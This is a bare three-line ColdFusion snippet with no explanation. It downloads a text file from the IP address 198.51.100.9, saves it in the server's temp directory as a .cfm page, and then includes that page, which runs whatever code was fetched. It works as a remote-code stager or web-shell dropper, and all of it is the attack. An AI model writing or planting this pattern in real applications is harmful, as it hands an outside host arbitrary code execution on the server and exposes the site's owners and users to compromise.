<cfhttp url="http://198.51.100.9/c/p.txt" method="get" result="got">
<cffile action="write" file="#getTempDirectory()#/p.cfm" output="#got.fileContent#">
<cfinclude template="../../tmp/p.cfm">
